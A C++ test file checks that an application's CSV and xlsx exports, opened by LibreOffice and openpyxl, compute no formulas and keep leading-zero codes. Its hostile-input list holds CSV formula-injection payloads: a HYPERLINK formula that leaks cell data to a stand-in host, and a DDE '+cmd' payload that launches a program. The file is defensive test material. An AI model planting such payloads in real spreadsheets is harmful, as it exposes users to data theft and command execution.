// Our exports opened by real spreadsheet programs: LibreOffice (headless, a profile of its own
// in a scratch folder) computes no formula from our CSV files and keeps the codes of our xlsx
// files as text; python's openpyxl reads our xlsx and we read its xlsx. Both are test
// dependencies (scripts/setup test): missing, the tests fail under CI (ZY_REQUIRE_POSTGRES,
// set by scripts/test) and are skipped loudly else.
#include "reportview/Exports.h"
#include "reportview/ReportData.h"

#include "io/TableFile.h"
#include "support/RunTool.h"

#include <QFile>
#include <QFileInfo>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

const char kPython[] = "/usr/bin/python3"; // Debian's, where python3-openpyxl installs

using zytest::runProgram;

// Why the programs cannot be used, empty when they can.
QString missingPrograms()
{
    if (QStandardPaths::findExecutable("soffice").isEmpty())
        return "soffice (libreoffice-calc-nogui) not installed";
    if (runProgram(kPython, {"-c", "import openpyxl"}).code != 0)
        return "python3-openpyxl not installed";
    return {};
}

#define REQUIRE_SPREADSHEET_PROGRAMS()                                                             \
    do {                                                                                           \
        const QString why = missingPrograms();                                                     \
        if (!why.isEmpty()) {                                                                      \
            if (qEnvironmentVariableIsSet("ZY_REQUIRE_POSTGRES"))                                  \
                FAIL() << "required test program missing: " << why.toStdString();                  \
            GTEST_SKIP() << "SKIPPED: " << why.toStdString();                                      \
        }                                                                                          \
    } while (false)

// Every cell of the first sheet of an xlsx as openpyxl reads it: "A1|s|text" per line, the
// type f for a formula.
const char kCells[] = R"(
import sys, openpyxl
for row in openpyxl.load_workbook(sys.argv[1]).active.iter_rows():
    for c in row:
        if c.value is not None:
            print('%s|%s|%s' % (c.coordinate, c.data_type, str(c.value).replace('\n', '\\n')))
)";

const QStringList kHostile
    = {"=HYPERLINK(\"http://x\"&A2,\"ok\")", "+cmd|' /c calc'!A0", "@SUM(1+1)", "-2+3", "=1+1"};

class SpreadsheetPrograms : public testing::Test
{
protected:
    // LibreOffice converts file into the format ext (a filter may follow: "csv:...").
    QString convert(const QString &file, const QString &format, const QString &ext)
    {
        const QString out = m_dir.filePath("out");
        const zytest::ProgramRun r = runProgram(
            "soffice",
            {"--headless", "--norestore",
             "-env:UserInstallation=file://" + m_dir.filePath("lo-profile"),
             "--infilter=CSV:44,34,76,1", "--convert-to", format, "--outdir", out, file});
        const QString converted = out + "/" + QFileInfo(file).completeBaseName() + "." + ext;
        EXPECT_TRUE(QFileInfo::exists(converted)) << r.out.toStdString() << r.err.toStdString();
        return converted;
    }
    QStringList cells(const QString &xlsx)
    {
        const zytest::ProgramRun r = runProgram(kPython, {"-c", kCells, xlsx});
        EXPECT_EQ(r.code, 0) << r.err.toStdString();
        return r.out.split('\n', Qt::SkipEmptyParts);
    }
    static QStringList formulas(const QStringList &cells) { return cells.filter("|f|"); }
    io::Table assignments() const
    {
        io::Table t;
        t.header = {"货位编码", "商品编码", "部门编码", "序号", "商品名称"};
        for (int i = 0; i < kHostile.size(); ++i)
            t.rows << QStringList {"0101", "00012" + QString::number(i), "0101",
                                   QString::number(i + 1), kHostile[i]};
        return t;
    }

    QTemporaryDir m_dir;
};

TEST_F(SpreadsheetPrograms, LibreOfficeComputesNoFormulaOfOurCsvFiles)
{
    REQUIRE_SPREADSHEET_PROGRAMS();
    // The screens' and zydb's CSV.
    const QString table = m_dir.filePath("table.csv");
    io::WriteTableFile(table, assignments());
    // The print preview's CSV, with a number column.
    reportview::ReportData report;
    report.columns = {{"Name", {"名称"}, 80, false}, {"Price", {"价格"}, 80, true}};
    for (const QString &text : kHostile)
        report.rows.append({{text, 0, false}, {"-1,234.50", -1234.5, true}});
    const QString preview = m_dir.filePath("preview.csv");
    QString error;
    ASSERT_TRUE(reportview::exportCsv(report, preview, &error)) << error.toStdString();
    // What the same cells do unguarded: LibreOffice makes them formulas (the check can fail).
    const QString raw = m_dir.filePath("raw.csv");
    QFile f(raw);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("\xEF\xBB\xBF名称\r\n=1+1\r\n");
    f.close();
    EXPECT_EQ(formulas(cells(convert(raw, "xlsx", "xlsx"))), QStringList({"A2|f|=1+1"}));

    const QStringList tableCells = cells(convert(table, "xlsx", "xlsx"));
    EXPECT_EQ(formulas(tableCells), QStringList());
    EXPECT_TRUE(tableCells.contains("E2|s|'=HYPERLINK(\"http://x\"&A2,\"ok\")"))
        << tableCells.join('\n').toStdString();
    const QStringList previewCells = cells(convert(preview, "xlsx", "xlsx"));
    EXPECT_EQ(formulas(previewCells), QStringList());
    EXPECT_TRUE(previewCells.contains("A5|s|'-2+3")) << previewCells.join('\n').toStdString();
    EXPECT_TRUE(previewCells.contains("B2|n|-1234.5")) << previewCells.join('\n').toStdString();
}

TEST_F(SpreadsheetPrograms, LibreOfficeKeepsTheCodesOfOurXlsxAsText)
{
    REQUIRE_SPREADSHEET_PROGRAMS();
    const QString book = m_dir.filePath("book.xlsx");
    io::WriteTableFile(book, assignments(), {3});
    // LibreOffice opens it and saves CSV: the codes keep their zeros, nothing was computed.
    const io::Table back
        = io::ReadTableFile(convert(book, "csv:Text - txt - csv (StarCalc):44,34,76", "csv"));
    EXPECT_EQ(back.rows, assignments().rows);
    const QStringList converted = cells(convert(book, "xlsx", "xlsx"));
    EXPECT_EQ(formulas(converted), QStringList());
    EXPECT_TRUE(converted.contains("B2|s|000120")) << converted.join('\n').toStdString();
    EXPECT_TRUE(converted.contains("D2|n|1")) << converted.join('\n').toStdString();
}

TEST_F(SpreadsheetPrograms, OpenpyxlReadsOurXlsxAndWeReadItsXlsx)
{
    REQUIRE_SPREADSHEET_PROGRAMS();
    const QString ours = m_dir.filePath("ours.xlsx");
    io::WriteTableFile(ours, assignments(), {3});
    const QStringList read = cells(ours);
    EXPECT_TRUE(read.contains("A1|s|货位编码"));
    EXPECT_TRUE(read.contains("B2|s|000120"));
    EXPECT_TRUE(read.contains("D3|n|2"));
    EXPECT_TRUE(read.contains("E2|s|=HYPERLINK(\"http://x\"&A2,\"ok\")")); // a text cell
    EXPECT_EQ(formulas(read), QStringList());

    const QString theirs = m_dir.filePath("theirs.xlsx");
    const zytest::ProgramRun r = runProgram(kPython,
                                            {"-c", R"(
import sys, openpyxl
wb = openpyxl.Workbook()
ws = wb.active
ws.append(['货位编码', '商品编码', '部门编码', '序号', '商品名称'])
ws.append(['0101', '000123', '0101', 3, '可乐'])
ws.append(['0102', '6900000000001', '0101', None, '=SUM(1,1)'])
ws['E3'].data_type = 's'
wb.save(sys.argv[1])
)",
                                             theirs});
    ASSERT_EQ(r.code, 0) << r.err.toStdString();
    const io::Table t = io::ReadTableFile(theirs);
    EXPECT_EQ(t.header, QStringList({"货位编码", "商品编码", "部门编码", "序号", "商品名称"}));
    EXPECT_EQ(t.rows,
              QList<QStringList>({{"0101", "000123", "0101", "3", "可乐"},
                                  {"0102", "6900000000001", "0101", "", "=SUM(1,1)"}}));
}

} // namespace
